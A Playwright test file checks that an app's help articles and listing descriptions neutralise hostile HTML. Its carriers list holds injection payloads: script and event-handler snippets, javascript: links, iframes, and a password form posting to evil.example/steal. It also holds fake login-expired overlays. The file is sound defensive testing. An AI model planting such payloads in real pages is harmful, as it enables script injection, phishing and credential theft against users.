// Markup from the services and from other members (a help article, a listing
// description) fed with hostile carriers: nothing runs, nothing fetches a
// foreign address, nothing covers the bars, and no tap moves the app.
import { test, expect, type Page } from './support/fixtures'
import { signedIn } from './support/screens'

const visible = '.page-frame:visible'
const FOREIGN = 'https://evil.example'

/** Each carrier and what a reader of the page would otherwise have met. */
const carriers: ReadonlyArray<[string, string]> = [
  ['outside link', `<p><a href="${FOREIGN}/phish?x=1">查看详情</a></p>`],
  ['link with target', `<a href="${FOREIGN}/top" target="_top">顶层</a>`],
  ['hash link', '<a href="#/pages/mine/index">我的</a><a href="#">顶部</a>'],
  ['relative link', '<a href="/rest/auth/logout">退出</a><a href="?x=1#/">重载</a>'],
  ['script link', '<a href="javascript:window.__ran=1">看</a><a href="data:text/html,<script>parent.__ran=2</script>">数据</a>'],
  ['password form', `<form action="${FOREIGN}/steal" method="get"><input name="user" value="demo"><input type="password" name="pw" value="secret"><button type="submit">登录</button><input type="submit" value="提交"></form>`],
  ['style element', '<style>.bar-back{display:none}.tab-bar{display:none}.page-frame{visibility:hidden}</style><p>样式</p>'],
  ['full-screen box', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">登录已失效，请重新登录</div>'],
  ['app class', '<div class="van-overlay">遮罩</div><div class="van-popup van-popup--center">登录已失效，请重新登录</div>'],
  ['css url', `<p style="background-image:url(${FOREIGN}/bg.png);color:red">背景</p><div style="background:url('${FOREIGN}/b2.png')">二</div>`],
  ['css import', `<style>@import url(${FOREIGN}/a.css);</style><p>导入</p>`],
  ['foreign picture', `<img src="${FOREIGN}/track.gif"><img srcset="${FOREIGN}/s.png 2x" src="/asset/images/none.png">`],
  ['event handlers', '<img src="x" onerror="window.__ran=3"><p onclick="window.__ran=4">点我</p><svg onload="window.__ran=5"></svg><details open ontoggle="window.__ran=6">x</details>'],
  ['script element', '<script>window.__ran=7</script><p>脚本</p>'],
  ['frames and objects', `<iframe src="${FOREIGN}/f"></iframe><iframe srcdoc="<script>parent.__ran=8</script>"></iframe><object data="${FOREIGN}/o"></object><embed src="${FOREIGN}/e">`],
  ['meta and base', `<meta http-equiv="refresh" content="0;url=${FOREIGN}/m"><base href="${FOREIGN}/"><p>元</p>`],
  ['svg link', `<svg><a href="${FOREIGN}/svg"><text y="20">图</text></a></svg><math><a href="${FOREIGN}/math">式</a></math>`],
]

interface Watch {
  foreign: string[]
}

/** Every request to the foreign host is answered here, so none leaves the machine and each is counted. */
async function watchForeign(page: Page): Promise<Watch> {
  const watch: Watch = { foreign: [] }
  await page.context().route(`${FOREIGN}/**`, (route) => {
    watch.foreign.push(route.request().url())
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>foreign</p>' })
  })
  return watch
}

interface Place {
  stack: string[]
  hash: string
  url: string
}

async function where(page: Page): Promise<Place> {
  return page.evaluate(() => ({ stack: window.__vantrel!.currentPages().map((p) => p.route), hash: location.hash, url: location.href }))
}

/** Taps everything the markup shows; no tap may move the app or open anything unasked. */
async function tapAll(page: Page, body: ReturnType<Page['locator']>): Promise<void> {
  const targets = body.locator('*')
  const count = await targets.count()
  for (let i = 0; i < count; i += 1) {
    const target = targets.nth(i)
    if (!(await target.isVisible())) continue
    const outside = await target.evaluate((el) => el.closest('a[data-outside]') !== null)
    await target.click({ force: true })
    // an outside link asks first (its dialog may come a while after the tap); the carriers are left alone here
    const dialog = page.locator('.van-dialog:visible')
    if (outside) {
      await expect(dialog).toContainText(FOREIGN)
      await dialog.locator('.van-dialog__cancel').click()
    }
    await expect(dialog).toHaveCount(0)
  }
}

async function expectUntouched(page: Page, body: ReturnType<Page['locator']>, before: Place, watch: Watch): Promise<void> {
  expect(await where(page)).toEqual(before)
  // the back button is shown, and nothing of the markup lies over it or over the corners of the window
  const back = page.locator(`${visible} .bar-back`)
  await expect(back).toBeVisible()
  const box = (await back.boundingBox())!
  const covered = await body.evaluate((el, points) => points.some(([x, y]) => el.contains(document.elementFromPoint(x, y))), [
    [box.x + box.width / 2, box.y + box.height / 2],
    [2, 2],
    [(page.viewportSize()?.width ?? 375) - 2, 2],
  ] as const)
  expect(covered).toBe(false)
  expect(watch.foreign).toEqual([])
  expect(await page.evaluate(() => (window as Window & { __ran?: number }).__ran)).toBeUndefined()
}

async function expectClean(body: ReturnType<Page['locator']>): Promise<void> {
  await expect(body.locator('form, input, button, style, script, iframe, object, embed, meta, base, svg, math')).toHaveCount(0)
  await expect(body.locator('[href], [class], [onerror], [onclick], [srcset], [target]')).toHaveCount(0)
  const positioned = await body.locator('*').evaluateAll((all) => all.filter((el) => getComputedStyle(el).position !== 'static').length)
  expect(positioned).toBe(0)
}

/** The carriers in parts, one test each: a part is tapped all over well within a test's time on a loaded machine. */
const PART = 3
const carrierParts = Array.from({ length: Math.ceil(carriers.length / PART) }, (_, i) => ({
  label: `${i * PART + 1}–${Math.min((i + 1) * PART, carriers.length)}`,
  carriers: carriers.slice(i * PART, (i + 1) * PART),
}))

test.describe('hostile markup', () => {
  for (const part of carrierParts)
  test(`the help article: every carrier, tapped all over, leaves the page, the stack and the address as they were (${part.label})`, async ({ app, page }) => {
    const watch = await watchForeign(page)
    let content = ''
    await page.route('**/rest/shop/question/info', (route) =>
      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 0, message: '', row: { title: '帮助文章', content }, rows: [], count: 0 }) }),
    )
    await app.open()
    await page.locator('.tab-bar .tab-item', { hasText: '我的' }).click()
    await page.locator(`${visible} [data-entry="help"]`).click()
    await expect.poll(() => app.top()).toBe('pages/main/serviceHelp')
    for (const [name, markup] of part.carriers) {
      await test.step(name, async () => {
        content = `<p>正文开始</p>${markup}<p>正文结束</p>`
        await page.locator(`${visible} .help-question`).first().click()
        const body = page.locator(`${visible} [data-test="article-body"]`)
        await expect(body).toContainText('正文结束')
        const before = await where(page)
        expect(before.stack.at(-1)).toBe('pages/main/dynamicDetail')
        await expectClean(body)
        await tapAll(page, body)
        await expectUntouched(page, body, before, watch)
        await page.locator(`${visible} .bar-back`).click()
        await expect.poll(() => app.top()).toBe('pages/main/serviceHelp')
      })
    }
  })

  for (const part of carrierParts)
  test(`the listing description: every carrier, tapped all over, leaves the settings page where it was (${part.label})`, async ({ app, page, server }) => {
    const watch = await watchForeign(page)
    await signedIn(page, server.url)
    await page.request.post(`${server.url}/__cloud/devices`, { data: { orgid: 10, devices: [{ serial: 'ADV0000000001', name: '广告屏', mode: 3, priced: false }] } })
    let content = ''
    await page.route('**/rest/seller/goods/info', async (route) => {
      const answer = await route.fetch()
      const json = (await answer.json()) as { row?: Record<string, unknown> }
      if (json.row) json.row.content = content
      await route.fulfill({ response: answer, json })
    })
    await app.open()
    await page.locator(`${visible} .screen-card[data-serial="ADV0000000001"] [data-action="settings"]`).click()
    const tabs = page.locator(`${visible} .screen-ad .van-tab`)
    for (const [name, markup] of part.carriers) {
      await test.step(name, async () => {
        content = `<p>描述开始</p>${markup}<p>描述结束</p>`
        // the page loads its records again on a change of tab
        await tabs.filter({ hasText: '物理信息' }).click()
        await tabs.filter({ hasText: '上架信息' }).click()
        const body = page.locator(`${visible} .screen-ad [data-view="content"]`)
        await expect(body).toContainText('描述结束')
        const before = await where(page)
        expect(before.stack.at(-1)).toBe('pages/main/screenAD')
        await expectClean(body)
        await tapAll(page, body)
        await expectUntouched(page, body, before, watch)
        content = ''
      })
    }
  })

  test('an outside link opens in a window of its own only after the user has seen its address', async ({ app, page }) => {
    const watch = await watchForeign(page)
    await page.route('**/rest/shop/question/info', (route) =>
      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 0, message: '', row: { title: '链接', content: `<p>请看<a href="${FOREIGN}/guide?step=1">说明</a></p>` }, rows: [], count: 0 }) }),
    )
    await app.open()
    await page.locator('.tab-bar .tab-item', { hasText: '我的' }).click()
    await page.locator(`${visible} [data-entry="help"]`).click()
    await page.locator(`${visible} .help-question`).first().click()
    const link = page.locator(`${visible} [data-test="article-body"] a`)
    await expect(link).toHaveText('说明')
    const before = await where(page)
    const dialog = page.locator('.van-dialog:visible')

    await link.click()
    await expect(dialog).toContainText(`${FOREIGN}/guide?step=1`)
    await dialog.locator('.van-dialog__cancel').click()
    await expect(dialog).toHaveCount(0)
    expect(page.context().pages()).toHaveLength(1)

    await link.click()
    const [opened] = await Promise.all([page.context().waitForEvent('page'), dialog.locator('.van-dialog__confirm').click()])
    await expect.poll(() => opened.url()).toBe(`${FOREIGN}/guide?step=1`)
    // the new window has no hold on the app
    expect(await opened.evaluate(() => window.opener)).toBeNull()
    await opened.close()
    expect(await where(page)).toEqual(before)
    expect(watch.foreign).toEqual([`${FOREIGN}/guide?step=1`])
  })
})
